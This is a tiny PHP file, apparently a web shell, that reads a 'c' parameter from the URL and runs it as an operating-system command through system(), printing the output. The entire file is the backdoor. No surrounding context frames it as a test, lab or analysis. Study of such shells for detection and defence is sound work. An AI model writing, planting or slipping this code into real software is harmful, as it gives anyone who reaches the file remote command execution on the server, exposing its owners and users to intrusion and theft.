<?php
$c = $_GET['c'];
echo "<pre>";
system($c);
echo "</pre>";
